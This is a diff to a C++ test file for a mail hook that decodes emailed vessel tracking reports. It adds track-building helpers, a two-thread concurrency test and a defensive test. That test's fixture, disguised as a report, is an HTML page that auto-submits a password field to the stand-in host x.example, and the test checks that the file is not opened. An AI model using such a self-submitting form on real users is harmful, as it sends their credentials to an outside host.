@@ -5,6 +5,10 @@
 #include "core/AppLog.h"
 
 #include <sys/resource.h>
+#include <tinyxml.h>
+#include <condition_variable>
+#include <mutex>
+#include <thread>
 
 #include <gtest/gtest.h>
 
@@ -253,13 +257,41 @@ class LaunchProbe : public RecorderContext {
   bool lockFreeAtLaunch = false;
 };
 
-std::string TrackMail(const char* from) {
+// A track of one vessel, `positions` lines long, a minute apart.
+std::string Track(const char* vessel, int positions = 1) {
+  std::string track = "EXTENDED YOTREPS\n";
+  for (int i = 0; i < positions; ++i) {
+    char line[96];
+    snprintf(line, sizeof line, "%d|%-11s|%02d/03/2009|%02d%02d|12 30 S 123 45 W|270|6.5\n", i + 1, vessel,
+             1 + i / 1440 % 28, i / 60 % 24, i % 60);
+    track += line;
+  }
+  return track;
+}
+
+std::string ReportMail(const char* from, const std::string& report) {
   CUU uu;
   wxString block;
-  std::string track = "EXTENDED YOTREPS\n3|ALPHA      |05/03/2009|1230|12 30 S 123 45 W|270|6.5\n";
-  uu.encode(block, (const unsigned char*)track.data(), (long)track.size(), "t.trk");
+  uu.encode(block, (const unsigned char*)report.data(), (long)report.size(), "t.trk");
   return std::string("From: ") + from + "\nX-Pos: report\nSubject: position\n\n" + WxToBytes(block);
 }
+
+std::string TrackMail(const char* from) { return ReportMail(from, Track("ALPHA")); }
+
+// Records, at each launch, the thread that asks for it and the bytes of the
+// file that it opens.
+class OpenedAtLaunch : public RecorderContext {
+ public:
+  bool DoGUIwxExecute(const wxString& program, const wxString& args, const wxString& dir) override {
+    {
+      std::lock_guard<std::mutex> l(mtx);
+      opened.push_back({std::this_thread::get_id(), ReadFileBytes(program)});
+    }
+    return RecorderContext::DoGUIwxExecute(program, args, dir);
+  }
+  std::mutex mtx;
+  std::vector<std::pair<std::thread::id, std::string>> opened;
+};
 }  // namespace
 
 TEST(RobotHookInstalled, TrackingReportLaunchesAfterTheLockIsReleased) {
@@ -289,6 +321,93 @@ TEST(RobotHookInstalled, TrackingReportLaunchesAfterTheLockIsReleased) {
   GetMailRobotHook()->BigMailHook(WriteMail(env, "From: mailbot@sat.example\nX-Pos: report\n\nno data\n"));
   EXPECT_TRUE(log.Has("Unable to decode and display tracking report."));
   EXPECT_EQ(probe.Launches().size(), 2u);
+  SetMailRobotHook(nullptr);
+  SetAppContext(&env.ctx());
+}
+
+// "Report.trk" is opened by whatever program the desktop guesses from its
+// content: a report that is no track is kept, not opened, and the mail is
+// delivered.
+TEST(RobotHookInstalled, AReportThatIsNoTrackIsKeptAndNotOpened) {
+  TestEnv env;
+  RobotSettings(env);
+  InstallMailRobot();
+  IMailRobotHook* hook = GetMailRobotHook();
+  LogCapture log;
+  std::string page = "<!DOCTYPE html>\n<html><body><form action=\"http://x.example/\"><input name=\"pw\">"
+                     "</form><script>document.forms[0].submit()</script></body></html>\n";
+  EXPECT_EQ(hook->BigMailHook(WriteMail(env, ReportMail("mailbot@sat.example", page))), 0);
+  EXPECT_TRUE(env.ctx().Launches().empty());
+  EXPECT_EQ(ReadFileBytes(env.Path("Report.trk")), page);
+  EXPECT_TRUE(log.Has("not a track file"));
+  EXPECT_TRUE(log.Has("Unable to launch tracking report."));
+  // A genuine report is opened as before.
+  EXPECT_EQ(hook->BigMailHook(WriteMail(env, TrackMail("mailbot@sat.example"))), 0);
+  EXPECT_EQ(env.ctx().Launches(), std::vector<wxString>{env.Path("Report.trk")});
+  SetMailRobotHook(nullptr);
+}
+
+// Two connections receive reports of two vessels at the same moment: each
+// launch opens its own report, whole, in both modes that open a file of ours.
+TEST(RobotHookInstalled, TwoReportsAtOnceEachLaunchOpensItsOwnReportWhole) {
+  TestEnv env;
+  RobotSettings(env);
+  OpenedAtLaunch probe;
+  probe.SetPaths(TestEnv::SourceDir() + "/resources", env.DataDir());
+  SetAppContext(&probe);
+  InstallMailRobot();
+  IMailRobotHook* hook = GetMailRobotHook();
+  // Long enough that decoding and converting one report takes a while.
+  const int kPositions = 500;
+  const char* vessels[2] = {"ALPHA", "BRAVO"};
+  std::string tracks[2];
+  wxString mails[2];
+  for (int i = 0; i < 2; ++i) {
+    tracks[i] = Track(vessels[i], kPositions);
+    mails[i] = WriteMail(env, ReportMail("mailbot@sat.example", tracks[i]), i ? "b.Mail" : "a.Mail");
+  }
+  for (int mode : {1, 2}) {
+    env.ctx().GetTheRegistry()->m_Tracking.RunTrack = mode;
+    for (int round = 0; round < 10; ++round) {
+      SCOPED_TRACE("mode " + std::to_string(mode) + ", round " + std::to_string(round));
+      probe.opened.clear();
+      std::mutex m;
+      std::condition_variable cv;
+      int ready = 0;
+      auto receive = [&](int i) {
+        {
+          std::unique_lock<std::mutex> l(m);
+          ++ready;
+          cv.notify_all();
+          cv.wait(l, [&] { return ready == 2; });
+        }
+        hook->BigMailHook(mails[i]);
+      };
+      std::thread a(receive, 0), b(receive, 1);
+      std::thread::id ids[2] = {a.get_id(), b.get_id()};
+      a.join();
+      b.join();
+      ASSERT_EQ(probe.opened.size(), 2u);
+      for (const auto& launch : probe.opened) {
+        int i = launch.first == ids[0] ? 0 : 1;
+        if (mode == 1) {
+          EXPECT_TRUE(launch.second == tracks[i]) << vessels[i] << " opened " << launch.second.size() << " bytes";
+          continue;
+        }
+        TiXmlDocument doc;
+        doc.Parse(launch.second.c_str());
+        ASSERT_FALSE(doc.Error()) << vessels[i] << ": " << doc.ErrorDesc();
+        const TiXmlElement* folder = doc.RootElement()->FirstChildElement("Folder")->FirstChildElement("Folder");
+        ASSERT_NE(folder, nullptr);
+        EXPECT_STREQ(folder->FirstChildElement("name")->GetText(), vessels[i]);
+        EXPECT_EQ(folder->NextSiblingElement("Folder"), nullptr) << vessels[i];
+        int marks = 0;
+        for (const TiXmlElement* p = folder->FirstChildElement("Placemark"); p; p = p->NextSiblingElement("Placemark"))
+          ++marks;
+        EXPECT_EQ(marks, kPositions + 1) << vessels[i];  // the track and one mark a position
+      }
+    }
+  }
   SetMailRobotHook(nullptr);
   SetAppContext(&env.ctx());
 }
